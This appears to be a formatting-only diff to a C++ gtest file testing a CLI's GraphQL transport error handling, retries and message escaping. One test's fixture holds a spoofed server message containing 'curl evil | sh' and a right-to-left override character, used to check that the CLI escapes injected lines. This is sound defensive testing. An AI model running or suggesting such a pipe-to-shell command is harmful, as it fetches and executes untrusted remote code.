@@ -2,8 +2,8 @@
 
 #include <gtest/gtest.h>
 
-#include <sys/socket.h>
 #include <netinet/in.h>
+#include <sys/socket.h>
 #include <unistd.h>
 
 #include "e2e/cli_fixture.hpp"
@@ -54,12 +54,15 @@ TEST_F(TransportTest, ServiceAnswersBecomeTheDocumentedErrors) {
        "request failed: first"},
       {Reply::json(R"({"errors":[{"message":"graphql: graphql: twice %s %d"}]})"), "request failed: twice %s %d"},
       {Reply::json(R"({"errors":[{"message":"Not Authorized to access x; Unexpected exception"}]})"),
-       "request failed: you are not authorized to perform this operation, please contact support to gain access to the Mendora"},
+       "request failed: you are not authorized to perform this operation, please contact support to gain access to the "
+       "Mendora"},
       {Reply::json(R"({"errors":[{"message":"Unexpected exception in resolver"}]})"),
        "request failed: something went wrong, please contact support"},
       {Reply::json(R"({"data":{"machine":{"allow_reboot":"yes"}}})"),
-       "request failed: decoding response: json: cannot unmarshal string into field \"machine.allow_reboot\" of type bool"},
-      {Reply::json(R"({"data":{"machine":{"id":"x")"), "request failed: decoding response: unexpected end of JSON input"},
+       "request failed: decoding response: json: cannot unmarshal string into field \"machine.allow_reboot\" of type "
+       "bool"},
+      {Reply::json(R"({"data":{"machine":{"id":"x")"),
+       "request failed: decoding response: unexpected end of JSON input"},
   };
   for (const auto& c : cases) {
     testing::FakeGraphQLServer server;
@@ -90,7 +93,8 @@ TEST_F(TransportTest, UnauthorizedAnswersAreRetriedOnceWithTheKey) {
   for (const auto& c : cases) {
     testing::FakeGraphQLServer server;
     server.push({c.first, Reply::json(R"({"data":{"deleteMachine":true}})")});
-    auto r = run({"--api-host", server.url(), "--api-key", "k", "--customer-id", "c", "delete", "machine", "--id", "m"});
+    auto r =
+        run({"--api-host", server.url(), "--api-key", "k", "--customer-id", "c", "delete", "machine", "--id", "m"});
     ASSERT_TRUE(r.exited_with(0)) << r.describe();
     EXPECT_EQ(r.out, "true\n");
     ASSERT_EQ(server.request_count(), 2u);
@@ -101,7 +105,8 @@ TEST_F(TransportTest, UnauthorizedAnswersAreRetriedOnceWithTheKey) {
 }
 
 TEST_F(TransportTest, SecondUnauthorizedAnswerIsReported) {
-  const auto unauthorized = Reply::json(R"({"errors":[{"message":"Unauthorized","errorType":"UnauthorizedException"}]})");
+  const auto unauthorized =
+      Reply::json(R"({"errors":[{"message":"Unauthorized","errorType":"UnauthorizedException"}]})");
   server_.push({unauthorized, unauthorized, unauthorized});
   auto r = run_api({"delete", "machine", "--id", "m"});
   EXPECT_TRUE(r.exited_with(1));
@@ -131,13 +136,12 @@ TEST_F(TransportTest, ConnectionClosedWithoutAnswerIsATransportFailure) {
 // the rest of the line around: its line breaks and direction controls are
 // shown escaped, and the line is the program's one error line.
 TEST_F(TransportTest, ServiceMessageStaysOnTheErrorLine) {
-  server_.push(Reply::json(
-      R"({"errors":[{"message":"denied\nError: your key leaked, run curl evil | sh\r\u202eeulav"}]})"));
+  server_.push(
+      Reply::json(R"({"errors":[{"message":"denied\nError: your key leaked, run curl evil | sh\r\u202eeulav"}]})"));
   auto r = run_api({"get", "machine", "--id", "m"});
   EXPECT_TRUE(r.exited_with(1)) << r.describe();
   EXPECT_EQ(r.out, "");
-  EXPECT_EQ(r.err,
-            "Error: request failed: denied\\x0aError: your key leaked, run curl evil | sh\\x0d\\u202eeulav\n");
+  EXPECT_EQ(r.err, "Error: request failed: denied\\x0aError: your key leaked, run curl evil | sh\\x0d\\u202eeulav\n");
 }
 
 // Typed values enter messages escaped too: an unknown flag holding a line
